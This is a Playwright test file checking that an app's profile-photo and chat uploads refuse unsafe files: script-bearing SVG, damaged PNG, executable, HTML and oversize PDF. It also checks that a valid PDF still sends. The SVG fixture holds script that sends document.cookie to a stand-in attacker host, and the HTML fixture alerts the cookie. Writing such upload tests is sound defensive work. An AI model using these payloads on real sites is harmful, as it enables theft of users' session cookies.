import { expect, Page, test } from '@playwright/test';
import { login, LUCIA, openInApp } from './app';
import { expectAccessible } from './axe';
import { Sim } from './sim';

const SVG = Buffer.from(
  '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="alert(1)">' +
    '<script>fetch("https://ataque.example.invalid/?c=" + document.cookie)</script><rect width="10" height="10"/></svg>',
);
/** A PNG signature and header chunk followed by nothing a decoder can use. */
const DAMAGED_PNG = Buffer.concat([
  Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]),
  Buffer.from('IHDR\u00ff\u00ff roto', 'latin1'),
]);
const PDF = Buffer.from('%PDF-1.4\n1 0 obj\n<< /Type /Catalog >>\nendobj\n%%EOF\n', 'latin1');
/** Just over the chat's 4 MB default. */
const BIG_PDF = Buffer.concat([PDF, Buffer.alloc(4 * 1024 * 1024)]);
const EXE = Buffer.concat([Buffer.from('MZ\u0090\u0000', 'latin1'), Buffer.alloc(64)]);
const HTML = Buffer.from('<!doctype html><script>alert(document.cookie)</script>');

const toast = (page: Page) => page.locator('ion-toast').last();
const chatPage = (page: Page) => page.locator('app-chat:not(.ion-page-hidden)');

const PICTURE_KIND = 'Esta imagen no se admite. Elige una foto PNG, JPEG, WebP, GIF o HEIC';
const DOCUMENT_KIND = 'Este archivo no se puede enviar. Envía un PDF, una foto o un documento';

test.describe('picked files', () => {
  let sim: Sim;
  test.beforeAll(async () => (sim = await Sim.open()));
  test.afterAll(() => sim.close());
  test.beforeEach(() => sim.reset());

  test('an SVG with a script is refused as the profile photo and nothing is sent', async ({ page }) => {
    await login(page, LUCIA, /\/inicio\/dashboard$/);
    await openInApp(page, '/perfil');
    const gallery = page.locator('[data-test=profile-gallery]');
    await expect(gallery).toHaveAttribute('accept', /image\/png/);
    expect(await gallery.getAttribute('accept')).not.toMatch(/svg|\*/);

    for (const file of [
      { name: 'foto.svg', mimeType: 'image/svg+xml', buffer: SVG },
      { name: 'foto.png', mimeType: 'image/png', buffer: SVG },
    ]) {
      await gallery.setInputFiles(file);
      await expect(toast(page)).toContainText(PICTURE_KIND);
      await toast(page).locator('button').click();
      await expect(page.locator('ion-toast')).toHaveCount(0);
    }
    await expect(page.locator('ion-loading')).toHaveCount(0);
    await gallery.setInputFiles({ name: 'foto.svg', mimeType: 'image/svg+xml', buffer: SVG });
    await expect(toast(page)).toContainText(PICTURE_KIND);
    await expectAccessible(page);
    expect(await sim.requests('SetContactImage')).toEqual([]);
  });

  test('the chat refuses an SVG, a damaged PNG, a program, a web page and an oversize PDF, and sends a PDF', async ({
    page,
  }) => {
    test.setTimeout(90_000);
    await login(page, LUCIA, /\/inicio\/dashboard$/);
    await openInApp(page, '/inicio/chat');
    const chat = chatPage(page);
    await expect(chat.locator('[data-test=message]').first()).toBeVisible();
    const gallery = chat.locator('[data-test=chat-gallery]');
    expect(await gallery.getAttribute('accept')).toContain('.pdf');
    expect(await gallery.getAttribute('accept')).not.toMatch(/svg|\*|html|exe/);

    const cases: Array<[{ name: string; mimeType: string; buffer: Buffer }, string]> = [
      [{ name: 'dibujo.svg', mimeType: 'image/svg+xml', buffer: SVG }, PICTURE_KIND],
      [{ name: 'receta.png', mimeType: 'image/png', buffer: DAMAGED_PNG }, 'No se puede leer la imagen.'],
      [{ name: 'receta.exe', mimeType: 'application/x-msdownload', buffer: EXE }, DOCUMENT_KIND],
      [{ name: 'receta.html', mimeType: 'text/html', buffer: HTML }, DOCUMENT_KIND],
      [{ name: 'receta.pdf', mimeType: 'application/pdf', buffer: HTML }, DOCUMENT_KIND],
      [
        { name: 'analitica.pdf', mimeType: 'application/pdf', buffer: BIG_PDF },
        'El archivo es demasiado grande. El máximo es de 4 MB.',
      ],
    ];
    for (const [file, message] of cases) {
      await gallery.setInputFiles(file);
      await expect(toast(page)).toContainText(message);
      await expect(chat.locator('.picked-file')).toHaveCount(0);
      await expectAccessible(page);
      await toast(page).locator('button').click();
      await expect(page.locator('ion-toast')).toHaveCount(0);
    }
    await chat.locator('[data-test=chat-send]').click();
    expect((await sim.requests('Chat')).filter((r) => r.method === 'POST')).toEqual([]);

    // A document of an allowed kind still goes.
    await gallery.setInputFiles({ name: 'informe.pdf', mimeType: 'application/pdf', buffer: PDF });
    await expect(chat.locator('.picked-file', { hasText: 'informe.pdf' })).toBeVisible();
    await chat.locator('[data-test=chat-send]').click();
    await expect(chat.getByRole('button', { name: 'Abrir informe.pdf' })).toBeVisible();
    const posts = (await sim.requests('Chat')).filter((r) => r.method === 'POST');
    expect(posts.map((r) => JSON.parse(r.body) as Record<string, string>)).toEqual([
      expect.objectContaining({ Tipo: 'Documento', NombreFichero: 'informe.pdf', message: PDF.toString('base64') }),
    ]);
  });
});
